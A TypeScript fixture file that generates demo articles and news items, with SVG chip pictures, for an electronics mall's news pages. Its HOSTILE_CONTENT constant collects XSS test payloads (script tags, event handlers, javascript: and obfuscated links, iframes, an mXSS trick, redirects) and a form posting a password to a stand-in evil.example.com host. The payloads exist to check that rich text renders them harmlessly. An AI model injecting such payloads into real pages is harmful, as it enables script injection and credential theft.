// Articles of the news circle and items of the news feed, with our own drawings as pictures.
// Contents name pictures and links with ORIGIN, replaced by the answering mall's own origin, since
// rich text keeps only absolute http and https addresses.

export const ORIGIN = '{{origin}}'
/**
 * The trailing slash matters, because pic appends the bare file name: mcu.svg becomes
 * {{origin}}/__demo__/news-img/mcu.svg.
 */
export const NEWS_IMG_BASE = '/__demo__/news-img/'

/**
 * Font names carry single quotes because the list lands inside a double-quoted font-family
 * attribute.
 */
const FONT = "'WenQuanYi Micro Hei','PingFang SC','Microsoft YaHei',sans-serif"
/**
 * Draws a chip on a gradient: a 180 by 180 body around the centre with four pins on either side.
 * At 750 by 420 the body starts at x 285, y 120, and the pins sit at x 259 and 465. At 240 by 180
 * it starts at x 30, y 0 and fills the full height, so a smaller picture would cut it off. The
 * label enters the markup unescaped and must hold no < or &.
 */
const drawing = (from: string, to: string, label: string, w = 750, h = 420) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="${w}" height="${h}" viewBox="0 0 ${w} ${h}">` +
  `<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="${from}"/><stop offset="1" stop-color="${to}"/></linearGradient></defs>` +
  `<rect width="${w}" height="${h}" fill="url(#g)"/>` +
  `<rect x="${w / 2 - 90}" y="${h / 2 - 90}" width="180" height="180" rx="14" fill="#263238" opacity="0.8"/>` +
  [-60, -20, 20, 60].map((d) => `<rect x="${w / 2 - 116}" y="${h / 2 + d - 5}" width="26" height="10" fill="#cfd8dc"/><rect x="${w / 2 + 90}" y="${h / 2 + d - 5}" width="26" height="10" fill="#cfd8dc"/>`).join('') +
  `<text x="${w / 2}" y="${h - 36}" font-size="34" text-anchor="middle" fill="#fff" font-family="${FONT}">${label}</text></svg>`

/** name → SVG text */
export const newsPictures: Record<string, string> = {
  'mcu.svg': drawing('#1565c0', '#42a5f5', '微控制器'),
  'power.svg': drawing('#2e7d32', '#66bb6a', '电源管理'),
  'sensor.svg': drawing('#ef6c00', '#ffa726', '传感器'),
  'passive.svg': drawing('#6a1b9a', '#ab47bc', '被动器件'),
  'expo.svg': drawing('#00838f', '#4dd0e1', '展会现场'),
  'board.svg': drawing('#37474f', '#78909c', '电路板'),
  'thumb-mcu.svg': drawing('#1565c0', '#42a5f5', 'MCU', 240, 180),
  'thumb-power.svg': drawing('#2e7d32', '#66bb6a', 'PMIC', 240, 180),
  'thumb-expo.svg': drawing('#00838f', '#4dd0e1', 'EXPO', 240, 180),
  'thumb-opamp.svg': drawing('#4527a0', '#7e57c2', 'OP-AMP', 240, 180),
  'thumb-mosfet.svg': drawing('#bf360c', '#ff7043', 'MOSFET', 240, 180),
}

/**
 * Nothing checks the name, so a typing error shows up only as a missing picture. Use a key of
 * newsPictures.
 */
const pic = (name: string) => ORIGIN + NEWS_IMG_BASE + name

export interface DemoArticle {
  ID: number
  /** 1 元器件知识, 2 技术资料, 3 会展信息, 4 电子资讯 */
  CategoryID: number
  Title: string
  /**
   * Words joined by "-". The part before the first "-" becomes the topic of the default content,
   * so "电源管理-PMIC" yields paragraphs about 电源管理.
   */
  Tag: string
  CreateTime: string
  /**
   * Absolute picture address still holding ORIGIN, or "" for an article without a thumbnail.
   */
  PhotoPath: string
  Summary: string
  Content: string
  SourceStr: string
}

export interface DemoNews {
  ID: number
  Title: string
  CreateTime: string
  Content: string
}

/** Every hostile form the rich text must show as harmless text and pictures. */
export const HOSTILE_CONTENT = [
  '<p>本文内容包含多种不安全的写法，页面只应显示文字和图片。</p>',
  '<script>window.__vnPwned = "script"</script>',
  `<p><img src="${pic('mcu.svg')}" alt="第一张图" onerror="window.__vnPwned='onerror'" onload="window.__vnPwned='onload'"></p>`,
  '<p onclick="window.__vnPwned=\'onclick\'" style="position:fixed;inset:0;background:red">点击这段文字不应触发任何脚本。</p>',
  '<p><a href="javascript:window.__vnPwned=\'link\'">危险链接（不应被打开）</a></p>',
  '<p><a href="JaVaScRiPt&colon;window.__vnPwned=\'entity\'">变形的危险链接</a></p>',
  '<p><a href="data:text/html,<script>parent.__vnPwned=1</script>">数据链接</a></p>',
  '<iframe src="javascript:parent.__vnPwned=\'iframe\'"></iframe>',
  '<frameset><frame src="https://evil.example.com/"></frameset>',
  '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">',
  '<form action="https://evil.example.com/steal" method="post"><input name="pw" value="secret"><button formaction="javascript:window.__vnPwned=\'form\'">提交表单</button></form>',
  '<style>body{display:none}.vn-frame{background:red}</style>',
  '<svg onload="window.__vnPwned=\'svg\'"><circle r="40"></circle></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__vnPwned=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<p class="van-overlay" id="app">带类名和编号的段落。</p>',
  `<p><img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="数据图片"><img src="//evil.example.com/a.png" alt="无协议图片"></p>`,
  '<meta http-equiv="refresh" content="0;url=https://evil.example.com/"><base href="https://evil.example.com/">',
  `<p><img src="${pic('power.svg')}" alt="第二张图"></p>`,
  '<table><tr><th>型号</th><th>封装</th></tr><tr><td>STM32F103C8T6</td><td>LQFP-48</td></tr><tr><td>TPS5430DDAR</td><td>SOIC-8</td></tr></table>',
  `<p>正常的外部链接：<a href="https://www.mall.example.com/help" target="_self" onclick="window.__vnPwned='a-click'">帮助中心</a></p>`,
  `<p><img src="${pic('sensor.svg')}" alt="第三张图"></p>`,
].join('')

/**
 * Sections count from 1 in each call, so joining several calls repeats the numbers.
 */
const paragraphs = (topic: string, n: number) =>
  Array.from(
    { length: n },
    (_, i) =>
      `<p>${topic}是电子系统设计中的重要环节。第${i + 1}节介绍选型时需要关注的参数，包括工作电压、封装形式、温度范围以及供货周期。合理的选型可以降低整体成本，并提高产品的可靠性与一致性。</p>`,
  ).join('')

/**
 * Gives 24 paragraphs and six pictures: 12 paragraphs first, then each picture followed by two
 * more. That is long enough to scroll, with pictures spread through the lower half.
 */
const LONG_CONTENT = (topic: string) =>
  paragraphs(topic, 12) +
  ['mcu.svg', 'power.svg', 'sensor.svg', 'passive.svg', 'board.svg', 'expo.svg']
    .map((p, i) => `<p><img src="${pic(p)}" alt="配图${i + 1}"></p>${paragraphs(topic, 2)}`)
    .join('')

/**
 * Name, keyword and thumbnail file. The empty thumbnail of MLCC电容 gives the lists some rows
 * without a picture.
 */
const families: [string, string, string][] = [
  ['STM32', 'MCU', 'thumb-mcu.svg'],
  ['电源管理', 'PMIC', 'thumb-power.svg'],
  ['MLCC电容', '被动器件', ''],
  ['运算放大器', '模拟器件', 'thumb-opamp.svg'],
  ['MOSFET', '功率器件', 'thumb-mosfet.svg'],
]

/**
 * Counts days back from 28 December 2026 (month 11 is December), so 0 gives 2026-12-28 and 28
 * gives 2026-11-30. Working in UTC throughout keeps the result the same in every time zone.
 */
function date(day: number): string {
  const d = new Date(Date.UTC(2026, 11, 28) - day * 86400000)
  return d.toISOString().slice(0, 10) + ' 09:30:00'
}

/**
 * Builds 68 articles with IDs 101 to 168, each dated one day before the one ahead of it, so the
 * list is newest first within every category. IDs and dates follow from the order of the push
 * calls: inserting an article early shifts all later ones.
 */
function makeArticles(): DemoArticle[] {
  const list: DemoArticle[] = []
  let id = 100
  // Title and Tag are required because the default summary and content are made from them. The
  // spread of a comes last, so whatever the caller passes replaces the default. The date uses the
  // list length before the new article is added, which gives the first article day 0.
  const push = (CategoryID: number, a: Partial<DemoArticle> & { Title: string; Tag: string }) => {
    id += 1
    list.push({
      ID: id,
      CategoryID,
      CreateTime: date(list.length),
      PhotoPath: '',
      Summary: `${a.Title}：要点速览。`,
      Content: paragraphs(a.Tag.split('-')[0], 3) + `<p><img src="${pic('board.svg')}" alt="电路板"></p>`,
      SourceStr: 'Varnel商城编辑部',
      ...a,
    })
  }
  // 元器件知识: the hostile article first, a long one, then enough rows for three pages
  push(1, {
    Title: '元器件知识：富文本安全演示文章',
    Tag: 'STM32-安全',
    PhotoPath: pic('thumb-mcu.svg'),
    Summary: '这篇文章的内容包含脚本、事件属性、危险链接、框架、表单和样式。',
    Content: HOSTILE_CONTENT,
    SourceStr: '电子工程师社区技术专栏编辑部原创稿件',
  })
  // Passes no Summary, so the default repeats this very long title, which stretches both texts in
  // a list row.
  push(1, {
    Title: '从零开始读懂数据手册：电源管理芯片的关键参数、典型应用电路与布局布线注意事项全解析',
    Tag: '电源管理-PMIC-数据手册',
    PhotoPath: pic('thumb-power.svg'),
    Content: LONG_CONTENT('电源管理'),
  })
  // With the two articles above this makes 40 in the category: pages of 15, 15 and 10.
  for (let i = 0; i < 38; i++) {
    // The five families repeat in turn, so rows 0 and 5 are both STM32. An empty thumb has to stay
    // "", since pic('') would give the address of the picture folder.
    const [name, kw, thumb] = families[i % families.length]
    push(1, {
      Title: `${name}选型指南（第${i + 1}期）`,
      Tag: `${name}-${kw}`,
      PhotoPath: thumb ? pic(thumb) : '',
    })
  }
  // 技术资料
  for (let i = 0; i < 8; i++) {
    // Starts one family later than the loop above, so the first note is about 电源管理 and the fifth
    // about STM32.
    const [name, kw, thumb] = families[(i + 1) % families.length]
    push(2, { Title: `${name}应用笔记 ${i + 1}`, Tag: `${name}-${kw}-应用笔记`, PhotoPath: thumb ? pic(thumb) : '' })
  }
  // 会展信息: exactly one page
  for (let i = 0; i < 15; i++) {
    push(3, { Title: `2027电子展会预告 第${i + 1}站`, Tag: '展会-会展', PhotoPath: pic('thumb-expo.svg') })
  }
  // 电子资讯
  for (let i = 0; i < 5; i++) {
    push(4, { Title: `行业快讯：元器件市场周报 ${i + 1}`, Tag: '', PhotoPath: '' })
  }
  return list
}

/**
 * Built once on import and shared by every reader. Put the real origin into copies, since writing
 * it into these objects would fix the first origin for everyone after.
 */
export const articles: readonly DemoArticle[] = makeArticles()

/**
 * Builds 20 items, IDs 501 to 520, newest first, with issue numbers falling from 20 to 1. Three
 * positions are special: 502 has an overlong title, 503 the hostile content and 504 the long
 * content.
 */
function makeNews(): DemoNews[] {
  const list: DemoNews[] = []
  for (let i = 0; i < 20; i++) {
    list.push({
      ID: 501 + i,
      Title: i === 1 ? 'Varnel商城春节发货安排及客服值班时间调整通知（请各位客户提前备货）' : `Varnel商城资讯动态第${20 - i}期`,
      CreateTime: date(i),
      Content: i === 2 ? HOSTILE_CONTENT : i === 3 ? LONG_CONTENT('物流') : paragraphs('资讯', 3) + `<p><img src="${pic('expo.svg')}" alt="现场"></p>`,
    })
  }
  return list
}

export const news: readonly DemoNews[] = makeNews()
